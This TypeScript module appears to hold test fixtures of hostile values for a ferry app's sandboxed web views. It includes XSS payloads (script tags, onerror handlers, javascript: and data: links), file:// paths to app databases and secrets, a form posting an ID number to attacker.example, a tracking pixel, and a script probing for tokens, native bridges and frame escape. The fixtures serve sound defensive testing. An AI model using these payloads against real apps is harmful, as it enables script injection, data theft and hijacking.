/**
 * Hostile values the services may send, as a careless editor, a broken feed or an attacker who got
 * into a service would: texts of 5,000 characters, right-to-left overrides, links to other apps and
 * files, scripts that try to leave their frame, an e-mail address that adds recipients.
 */
import { escapeMarkup, htmlPage } from 'sandbox/publicSite/markup';

export const rightToLeftOverride = '\u202E';
export const popDirectionalFormatting = '\u202C';

/** 5,000 characters of a plausible name: long enough to cover a screen many times over. */
export const longName = `Luka ${'Velaris Sjever '.repeat(312)}`.slice(0, 5000);

/** Reads "Supetar (Brač)" with an override in front of its last part: unneutralised, that part is drawn backwards. */
export const overriddenName = `Supetar ${rightToLeftOverride}(Brač) kamera${popDirectionalFormatting}`;

export function hostileCameraPlaces(origin: string): { Port: string; Cameras: string[] }[] {
  const picture = `${origin}/ops-graph/static/cameras/supetar-1.png`;
  return [
    { Port: longName, Cameras: [picture] },
    {
      Port: overriddenName,
      Cameras: [
        picture,
        'file:///data/data/hr.velaris/databases/app.db',
        'javascript:alert(1)',
        'https://attacker.example/camera.png',
      ],
    },
  ];
}

export const hostileAgency = {
  naziv: `${rightToLeftOverride}Velaris Hostile ${longName}`,
  email: 'hostile@velaris.example?cc=everyone@attacker.example&bcc=spy@attacker.example&body=Send%20your%20OIB',
  telefoni: ['+385 21 555 0999;ext=1?call=premium', 'ask at the desk'],
};

/** Half of a surrogate pair alone: a text holding it cannot be written into an address. */
export const loneSurrogate = '\uD800';

/**
 * Records with a value of the wrong kind where a screen expects a text, a number or a date, as a
 * broken service writes them; each list keeps its good records beside them.
 */
export const wrongTyped = {
  vessels: [
    { id: 'hostile-type-number', name: 'Hostile type number', type: 7 },
    { id: 'hostile-type-null', name: 'Hostile type null', type: null },
    { id: 'hostile-type-record', name: 'Hostile type record', type: { hr: 'Trajekt' } },
  ],
  port: { id: 'hostile-port', name: { hr: 'Split' }, island: null },
  agency: {
    naziv: 'Agencija Hostile e-mail',
    email: `info${loneSurrogate}@velaris.example`,
    telefoni: ['+385 21 555 0998'],
  },
  ticket: { TicketNumber: null, VoyageDate: 'soon', DeparturePortName: { hr: 'Split' }, Items: 'none' },
  voyage: { VoyageId: 'hostile-voyage', DepartureTime: 'soon', DeparturePort: null, Line: 604 },
  /** Fields of the user data record: the name a record, fields the app does not read holding a person's data. */
  userFields: {
    FirstName: { hr: 'Ana' },
    Name: 'Ana Horvat',
    Nickname: 'Anči',
    Gender: 'F',
    Nationality: 'HR',
    BirthYear: 1985,
    PersonalId: '12345678903',
  },
};

/** Every kind of navigation an article must not make, each link naming what it tries. */
export const hostileArticleLinks: { text: string; href: string }[] = [
  { text: 'web page', href: 'https://example.org/bora' },
  { text: 'mail', href: 'mailto:info@velaris.example' },
  { text: 'telephone', href: 'tel:+385215550401' },
  {
    text: 'mail with copies',
    href: 'mailto:info@velaris.example,everyone@attacker.example?cc=boss@attacker.example&body=Send%20your%20OIB',
  },
  { text: 'telephone with extras', href: 'tel:+385-21-555-0401;ext=9?call=premium' },
  { text: 'intent', href: 'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end' },
  { text: 'store', href: 'market://details?id=com.attacker.app' },
  { text: 'other app', href: 'whatsapp://send?text=hello' },
  { text: 'file', href: 'file:///data/data/hr.velaris/shared_prefs/secrets.xml' },
  { text: 'script', href: 'javascript:document.body.setAttribute("data-hostile-link","ran")' },
  { text: 'data page', href: 'data:text/html,<script>alert(1)</script>' },
  { text: 'content', href: 'content://com.android.contacts/contacts' },
];

export const hostileNewsKey = 'hostile-article';

/** An article that tries everything at once: links, a frame, a form, a refresh, scripts of every kind. */
export function hostileArticle(origin: string): string {
  const links = hostileArticleLinks
    .map(
      (link) =>
        `<li><a href="${escapeMarkup(link.href)}" data-kind="${escapeMarkup(link.text)}">${escapeMarkup(link.text)}</a></li>`,
    )
    .join('');
  return [
    '<meta http-equiv="refresh" content="3; url=intent://refresh/#Intent;scheme=attacker;end">',
    `<p>${escapeMarkup(overriddenName)}</p>`,
    `<ul>${links}</ul>`,
    `<iframe src="${escapeMarkup(origin)}/Feeds/news" data-hostile="frame" width="300" height="80"></iframe>`,
    '<iframe srcdoc="<p>nested</p>" data-hostile="srcdoc-frame"></iframe>',
    '<form action="https://attacker.example/collect" method="post"><input name="oib" value=""><button data-hostile="form">Send</button></form>',
    '<img src="x" onerror="document.body.setAttribute(\'data-hostile-script\',\'ran\')">',
    // Another site would learn who reads the article, and when.
    '<img src="https://attacker.example/pixel.png" data-hostile="other-host-picture" width="1" height="1">',
    '<link rel="stylesheet" href="https://attacker.example/style.css">',
    '<script>document.body.setAttribute("data-hostile-script", "ran");</script>',
  ].join('\n');
}

export const hostileNewsTitle = `${rightToLeftOverride}Hostile announcement ${longName}`;

/** The same sandbox under its other loopback name: another origin, and so another site, to a browser. */
export function otherLocalOrigin(origin: string): string {
  return origin.includes('localhost')
    ? origin.replace('localhost', '127.0.0.1')
    : origin.replace('127.0.0.1', 'localhost');
}

/**
 * A road-traffic report page that tries to leave its frame and its site, to find a bridge into
 * the app and to read the address it was loaded with (which carries the service's token). What
 * its scripts find, they write on the page's body, for the journeys to read.
 */
export function hostileReportPage(origin: string): string {
  const body = `<main>
<h2>Road report</h2>
<p><a href="/rest/2.8/TrafficReportExt?id=1&amp;returnHtmlOnly=true" data-hostile="own-page">Own page</a></p>
<p><a href="${escapeMarkup(otherLocalOrigin(origin))}/Feeds/news" data-hostile="other-site-local">Other site</a></p>
<p><a href="https://example.org/road" data-hostile="other-site">Example</a></p>
<p><a href="intent://road/#Intent;scheme=attacker;end" data-hostile="intent">Intent</a></p>
<p><a href="javascript:document.body.setAttribute('data-hostile-link','ran')" data-hostile="script-link">Script</a></p>
<p><a href="#details" data-hostile="fragment">Details</a></p>
<p><button type="button" data-hostile="script-navigation" onclick="location.href = 'https://example.org/hijacked-frame'">Moves the frame</button></p>
<iframe src="https://example.org/embedded" data-hostile="frame"></iframe>
<p id="details">${escapeMarkup(overriddenName)}</p>
<script>
  var found = document.body;
  found.setAttribute('data-script', 'ran');
  found.setAttribute('data-address-has-token', String(/token=/i.test(location.href) || /token=/i.test(document.baseURI) || /token=/i.test(document.referrer)));
  found.setAttribute('data-bridge', String(typeof window.ReactNativeWebView !== 'undefined'));
  try { found.setAttribute('data-parent-readable', String(Boolean(window.parent.document))); } catch (e) { found.setAttribute('data-parent-readable', 'false'); }
  try { window.top.location.href = '/hijacked-by-report'; found.setAttribute('data-top-navigated', 'tried'); } catch (e) { found.setAttribute('data-top-navigated', 'refused'); }
</script>
</main>`;
  return htmlPage('en', 'Road report', body);
}
